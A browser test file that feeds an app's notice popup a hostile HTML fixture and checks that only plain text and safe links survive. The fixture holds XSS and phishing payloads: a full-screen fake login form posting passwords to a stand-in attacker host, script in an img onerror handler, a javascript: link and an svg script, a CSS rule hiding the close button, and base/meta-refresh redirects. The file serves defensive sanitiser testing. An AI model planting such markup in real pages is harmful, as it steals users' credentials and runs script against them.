/*
 * Loads a notice full of active markup into the app and checks in a browser that only its text and
 * web links remain and that the dialog can still be closed. One app serves both tests: the notice
 * is placed in the seeded state before the start, and the second test swaps it and reloads. That
 * reload also brings back the dialog which the first test closed.
 */
import { afterAll, beforeAll, describe, expect, it } from "vitest";
import { seedState } from "../server/state";
import { startApp, type RunningApp } from "./harness";

// A notice written to take the app over: hide its own close button, cover the screen with a
// sign-in form that posts the password elsewhere, run script, move the window.
const HOSTILE =
  "<p>公告正文</p>" +
  "<style>.pop-ring,.pop-ring-text{display:none!important}</style>" +
  '<div class="home-mask" style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:2147483647;background:#fff">' +
  '<form action="https://evil.test/steal" method="post"><p>请重新登录</p>' +
  '<input name="password" type="password"><button type="submit">登录</button></form></div>' +
  '<a href="javascript:window.__pwned=1">点此领取</a><a href="https://club.test/help">帮助</a>' +
  '<img src="x" onerror="window.__pwned=2"><svg><script>window.__pwned=3</script></svg>' +
  '<base href="https://evil.test/"><meta http-equiv="refresh" content="0;url=https://evil.test/">';

describe("a notice written as an attack", () => {
  let app: RunningApp;
  beforeAll(async () => {
    const state = seedState();
    // Set before startApp, so the first load of the home page already shows this notice.
    state.systems.notice = { notice: HOSTILE, update_time: "2026-12-28 09:00:00" };
    app = await startApp({ state });
    await app.signedInAs(state.members[0]?.id ?? 0);
    await app.open();
  });
  afterAll(async () => {
    await app?.close();
  });

  it("shows its text only: the close button stays on top, no form appears, nothing runs", async () => {
    const { page } = app;
    const body = page.locator(".pop-notice");
    // The counts below expect zero and would also pass on an empty page, so the notice's text must
    // be there first.
    await body.getByText("公告正文").waitFor();
    await app.shot("notice-attack");

    // In the body: the head holds the page's own policy and style.
    expect(
      await page
        .locator("body")
        .locator("form, input, textarea, select, style, iframe, base, meta[http-equiv]")
        .count(),
    ).toBe(0);
    // With classes and ids gone, the notice cannot pick up the app's own styles, such as the
    // home-mask class it asks for.
    expect(await body.locator("[style], [class], [id], [onerror]").count()).toBe(0);
    expect(await page.getByText("请重新登录").count()).toBe(0);
    // Links only to web pages, opened outside the app.
    const links = await body
      .locator("a[href]")
      .evaluateAll((as) =>
        as.map((a) => [a.getAttribute("href"), a.getAttribute("target"), a.getAttribute("rel")]),
      );
    expect(links).toEqual([["https://club.test/help", "_blank", "noopener noreferrer"]]);

    // The close control is what a tap at its centre reaches.
    const close = page.locator(".pop-ring-text");
    // Measured from the viewport's corner, the same coordinates elementFromPoint takes. A box at x
    // 100 and 40 wide gives a centre of 120.
    const box = await close.boundingBox();
    expect(box).not.toBeNull();
    const reached = await page.evaluate(
      ([x, y]) => document.elementFromPoint(x, y)?.closest(".pop-ring-text") !== null,
      [(box?.x ?? 0) + (box?.width ?? 0) / 2, (box?.y ?? 0) + (box?.height ?? 0) / 2] as const,
    );
    expect(reached).toBe(true);
    await close.click();
    await expect.poll(() => page.locator(".pop-notice").count()).toBe(0);

    // The fixture writes a different number from each place, so a failure tells which one ran: 1
    // the link, 2 the image handler, 3 the svg script.
    expect(await page.evaluate(() => (window as unknown as { __pwned?: number }).__pwned)).toBeUndefined();
    // Compares the origin alone, because the route in the hash may change without the window
    // having left the app.
    expect(new URL(page.url()).origin).toBe(new URL(app.server.url).origin);
  });

  it("opens a web link of a notice outside the app, which stays where it was", async () => {
    const { page, server, context } = app;
    server.state.systems.notice = {
      notice: `<p>详见<a href="${server.url}download">下载页</a></p>`,
      update_time: "2026-12-28 09:00:00",
    };
    await page.reload();
    const before = page.url();
    // The wait for the new page is set up before the click, so its opening cannot be missed.
    const opened = context.waitForEvent("page");
    await page.locator(".pop-notice").getByText("下载页").click();
    const outside = await opened;
    await outside.waitForURL(`${server.url}download`);
    // A null opener means the new page has no handle on the app's window.
    expect(await outside.evaluate(() => window.opener === null)).toBe(true);
    expect(page.url()).toBe(before);
    await page.locator(".pop-notice").waitFor();
  });
});
